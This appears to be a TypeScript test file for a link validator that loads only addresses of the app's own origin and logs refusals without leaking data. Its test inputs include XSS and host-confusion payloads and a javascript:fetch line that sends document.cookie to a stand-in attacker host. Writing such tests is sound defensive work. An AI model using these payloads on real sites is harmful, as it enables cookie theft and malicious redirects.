import assert from 'node:assert/strict';
import { test } from 'node:test';
import { incomingAddress, maxIncomingAddressLength } from './incoming-addresses.ts';

const site = 'https://site.example';

test("only an address of the site's own origin loads, exactly as given", () => {
  const loads = [
    'https://site.example/orders.php?id=42',
    'https://site.example',
    'https://site.example/',
    'HTTPS://Site.Example/index.php',
    'https://site.example:443/notes.php#line-3',
    'https://site.example/delivery%20note.php?q=a%2Fb&x=(1)',
  ];
  for (const address of loads) {
    assert.deepEqual(incomingAddress(address, site), { kind: 'load', url: address }, address);
  }
  assert.deepEqual(incomingAddress('https://[::1]:8443/a', 'https://[::1]:8443'), {
    kind: 'load',
    url: 'https://[::1]:8443/a',
  });
});

test('anything else loads nothing, and the line names only its scheme and host', () => {
  const notOfTheSite = 'not an address of the site';
  const malformed = 'not a well-formed address';
  const cases: [string, string, string, string][] = [
    ['https://other.example/orders.php?id=42', notOfTheSite, 'https', 'other.example'],
    ['http://site.example/orders.php?id=42', notOfTheSite, 'http', 'site.example'],
    ['https://site.example:8443/orders.php', notOfTheSite, 'https', 'site.example:8443'],
    ['https://site.example.evil.example/', notOfTheSite, 'https', 'site.example.evil.example'],
    ['https://site.example./', notOfTheSite, 'https', 'none'],
    ['https://site.example:/', notOfTheSite, 'https', 'none'],
    ['https://customer:secret@site.example/', notOfTheSite, 'https', 'site.example'],
    ['https://site.example@evil.example/', notOfTheSite, 'https', 'evil.example'],
    ['https://evil.example#@site.example/', notOfTheSite, 'https', 'evil.example'],
    ['https://%73ite.example/', notOfTheSite, 'https', 'none'],
    ['https:site.example/orders.php', notOfTheSite, 'https', 'none'],
    ['javascript:alert(document.cookie)', notOfTheSite, 'javascript', 'none'],
    ['javascript://site.example/%0Aalert(1)', notOfTheSite, 'javascript', 'site.example'],
    ['data:text/html,<script>alert(1)</script>', malformed, 'data', 'none'],
    ['data:text/html;base64,PHNjcmlwdD4=', notOfTheSite, 'data', 'none'],
    ['file:///home/user/orders.html', notOfTheSite, 'file', 'none'],
    ['intent://site.example/#Intent;scheme=https;end', notOfTheSite, 'intent', 'site.example'],
    ['https://site.example\\@evil.example/', malformed, 'https', 'site.example'],
    ['https://site.example/a b', malformed, 'https', 'site.example'],
    ['https://site.example/\u00e4', malformed, 'https', 'site.example'],
    ['https://site.example/\nhttps://evil.example/', malformed, 'https', 'site.example'],
    ['https://site.example/%zz', malformed, 'https', 'site.example'],
    ['https://site.example/a#b#c', malformed, 'https', 'site.example'],
    ['https://site.example/[x]', malformed, 'https', 'site.example'],
    ['/orders.php?id=42', malformed, 'none', 'none'],
    ['site.example/orders.php', malformed, 'none', 'none'],
    ['', malformed, 'none', 'none'],
    [
      `https://site.example/?q=${'a'.repeat(maxIncomingAddressLength)}`,
      `longer than ${String(maxIncomingAddressLength)} characters`,
      'https',
      'site.example',
    ],
  ];
  for (const [address, why, scheme, host] of cases) {
    assert.deepEqual(
      incomingAddress(address, site),
      {
        kind: 'refused',
        logLine: `Did not open a link from outside the app: ${why} (scheme ${scheme}, host ${host})`,
      },
      JSON.stringify(address),
    );
  }
});

test('the refusal never repeats what an address carries besides its scheme and host', () => {
  const addresses = [
    'https://other.example/orders.php?customer=Jane+Doe&phone=0791234567',
    'https://customer:secret@other.example/',
    'javascript:fetch("https://evil.example/?"+document.cookie)',
    `${'x'.repeat(300)}://${'y'.repeat(300)}/`,
  ];
  for (const address of addresses) {
    const decision = incomingAddress(address, site);
    assert.ok(decision.kind === 'refused');
    const line = decision.logLine;
    for (const secret of ['Jane', '0791234567', 'secret', 'cookie', 'yyy', 'xxx']) {
      assert.ok(!line.includes(secret), `${line} shows ${secret}`);
    }
  }
});
